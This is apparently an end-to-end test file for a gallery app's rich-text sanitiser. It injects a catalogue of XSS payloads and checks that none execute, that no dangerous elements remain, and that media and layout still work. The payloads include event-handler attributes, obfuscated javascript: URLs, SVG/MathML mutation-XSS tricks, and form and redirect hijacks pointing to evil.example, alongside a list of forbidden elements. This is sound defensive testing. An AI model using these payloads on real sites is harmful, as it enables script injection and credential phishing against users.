/*
 * Feeds hostile and clumsy HTML into the gallery's rich text field and inspects what the browser
 * makes of it. For each attack, the text is filled in, given time to act by itself, tapped all
 * over and then searched for leftovers. The other tests make sure that the cleaning doesn't go too
 * far: text still fits the screen, and pictures, films, sounds and links still work.
 */
import { expect } from 'vitest'
import { galleryJourney } from '../journey.ts'
import type { Phone } from '../phone.ts'

/**
 * Sets a global variable, which the check finds as "hacked" in window. It has no spaces or quotes,
 * so it fits into attributes without quotes, and "parent." or "opener." can be put before it to
 * reach the page from a frame or a new window.
 */
const HACK = 'hacked=1'
// These need a real browser, as only that parses HTML with all its oddities.
const attacks = {
  script: `<script>${HACK}</script><template><script>${HACK}</script></template>`,
  'event attributes': `<img src=x onerror=${HACK}><details open ontoggle=${HACK}>x</details><video><source onerror=${HACK}></video>
    <input autofocus onfocus=${HACK}><p onclick=${HACK} onpointerdown=${HACK}>x</p><img src="x" ONERROR
    =${HACK} /><p/onmouseover=${HACK}>x`,
  'addresses that run': `<a href="javascript:${HACK}">x</a><a href=" jav&#9;ascript&colon;${HACK}">x</a><a href="\u0001javascript:${HACK}">x</a>
    <a href="data:text/html,<script>opener.${HACK}</script>">x</a><iframe src="javascript:parent.${HACK}"></iframe>
    <iframe srcdoc="<script>parent.${HACK}</script>"></iframe><object data="javascript:${HACK}"></object><embed src="javascript:${HACK}">`,
  drawings: `<svg onload=${HACK}><script>${HACK}</script><animate onbegin=${HACK} attributeName=x dur=1s></svg>
    <svg><a xlink:href="javascript:${HACK}"><text y=20>x</text></a><foreignObject><iframe srcdoc="<script>parent.${HACK}</script>"></foreignObject></svg>`,
  'text that changes when it is read again': `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=${HACK}&gt;">
    </table></mtext></math><noscript><p title="</noscript><img src=x onerror=${HACK}>"></noscript>
    <form><math><mtext></form><form><mglyph><style></math><img src onerror=${HACK}>
    <svg></p><style><a id="</style><img src=1 onerror=${HACK}>">`,
  forms: `<form action="https://evil.example"><input name=pwd><textarea></textarea><select><option>x</select>
    <button formaction="javascript:${HACK}">登录</button></form><form id=f></form><button form=f>x</button>`,
  'page-wide changes': `<base href="https://evil.example/"><meta http-equiv=refresh content="0;url=https://evil.example">
    <style>.below { display: none }</style><link rel=stylesheet href="data:text/css,.below{display:none}">
    <img name=$fn><p id=app class="van-overlay">x</p><a name=cookie>x</a>`,
  'styles that cover the page': `<div style="position:fixed;inset:0;z-index:9999;background:red">x</div>
    <div style="POSITION : absolute !important;top:0;width:100vw;height:100vh">x</div>
    <div style="margin:-999px;padding:999px;background:red">x</div><div style="transform:scale(99)">x</div>
    <p style="height:20px;outline:2000px solid red;box-shadow:0 0 0 2000px red">x</p>`,
}
/**
 * None of these elements may be left in the text. The list is handed to the page as an argument,
 * as a function that runs there can't see this module's constants.
 */
const UNWANTED =
  'script, style, link, meta, base, template, noscript, iframe, object, embed, svg, math, form, input, button, select, textarea'

/** In ms: the time in which a hidden script could start by itself. */
const WAIT = 200

/** Shows a rich text, taps everything in it, and returns the faults found. */
async function faultsOf({ page }: Phone, html: string): Promise<string[]> {
  await page.getByLabel('Rich text').fill(html)
  await page.waitForTimeout(WAIT)
  return page.evaluate((unwanted) => {
    const text = document.querySelector('.hostile')!
    // Collected before anything is clicked, so that the list stays the same even if a click
    // changes the text.
    const all = [...text.querySelectorAll<HTMLElement>('*')]
    for (const element of all) element.click()
    const own = document.querySelector('.below')!
    // A point outside the screen has no element, so the button must be in view before one can ask
    // what lies on top of it. If a style hides the button, its box is empty and the check fails as
    // well.
    own.scrollIntoView({ block: 'center' })
    const { x, y, width, height } = own.getBoundingClientRect()
    // Read from the finished document, where character references are already resolved:
    // "ascript&colon;" has become "ascript:" and is found like any plain spelling.
    const attributes = all.flatMap((element) => [...element.attributes])
    const checks = {
      'something ran': 'hacked' in window,
      'a shared name is taken': text.querySelector('[id], [name], [class]') !== null,
      'the button below is covered': document.elementFromPoint(x + width / 2, y + height / 2) !== own,
      'an element is left': text.querySelector(unwanted) !== null,
      'an attribute is left': attributes.some(
        ({ name, value }) => /^on/i.test(name) || /script:/i.test(value),
      ),
    }
    // Keeps the names of the checks that are true, so an empty list means that nothing was found.
    return Object.entries(checks).flatMap(([fault, isSo]) => (isSo ? fault : []))
  }, UNWANTED)
}

galleryJourney('rich text from anybody is shown and does no harm', async ({ phone }) => {
  // The attacks try to load files that don't exist.
  phone.expectTrouble(/^\d{3}:|Failed to load|net::ERR/)
  await phone.open('/gallery?show=html')
  await phone.sees('春季研学活动通知')
  const faults: Record<string, string[]> = {}
  // One after the other, as all attacks share one page and one field. The page isn't loaded anew
  // in between, so once something has run, the later attacks report it too: the first name with
  // that fault is the one to look at.
  for (const [name, html] of Object.entries(attacks)) faults[name] = await faultsOf(phone, html)
  // Compares all attacks at once, so that a failure shows each attack with its faults instead of
  // ending at the first.
  expect(faults).toEqual(Object.fromEntries(Object.keys(attacks).map((name) => [name, []])))
})

galleryJourney(
  'text that forbids line breaks fits the phone, and missing pictures leave no frames',
  async ({ phone }) => {
    await phone.open('/gallery?show=html')
    // 81 characters, far more than fit on one line of a phone.
    const line = '请带好雨具和水杯。'.repeat(9)
    const values = ['nowrap', 'pre']
    const lines = values.map((value) => `<p><span style="white-space: ${value}">${line}</span></p>`)
    // Both pictures have addresses that can't work here, a file on somebody's computer and an
    // empty one, so no img element may remain.
    await phone.type('Rich text', `<img src="file:///C:/a.png" width="300">${lines.join('')}<img src="">`)
    await phone.sees(line)
    const text = phone.page.locator('.hostile')
    expect(await text.locator('img').count()).toBe(0)
    // Zero means that nothing reaches beyond the right edge, so the lines do break in spite of
    // their style.
    expect(await text.evaluate(({ scrollWidth, clientWidth }) => scrollWidth - clientWidth)).toBe(0)
  },
)

galleryJourney('rich text keeps its media and tells of taps', async ({ phone }) => {
  phone.expectTrouble(/^\d{3}:|Failed to load|net::ERR/)
  await phone.open('/gallery?show=html')
  await phone.type(
    'Rich text',
    `<p><img src="/uploads/a.jpg" alt="合影"></p><video src="/uploads/b.mp4" poster="/uploads/b.jpg"></video>
    <audio src="/uploads/c.mp3" name="寄语"></audio><a href="/uploads/d.docx" data-name="教案.docx">打开教案</a>`,
  )
  const media = phone.page.locator('.hostile [src]')
  const addresses = await media.evaluateAll((all) => all.map((element) => element.getAttribute('src')))
  // The paths were given without a host. The attribute itself must hold the full address, in the
  // order of the document; the link isn't among them, as it has no src.
  expect(addresses).toEqual(
    ['a.jpg', 'b.mp4', 'c.mp3'].map((name) => expect.stringMatching(`^http.+/uploads/${name}$`)),
  )
  await phone.sees('寄语')
  await phone.tap('打开教案')
  // The name comes from data-name, not from the link's text.
  await phone.sees('A notice as a teacher writes it: 教案.docx')
  await media.first().click()
  await phone.sees(/writes it: http.+a\.jpg/)
})
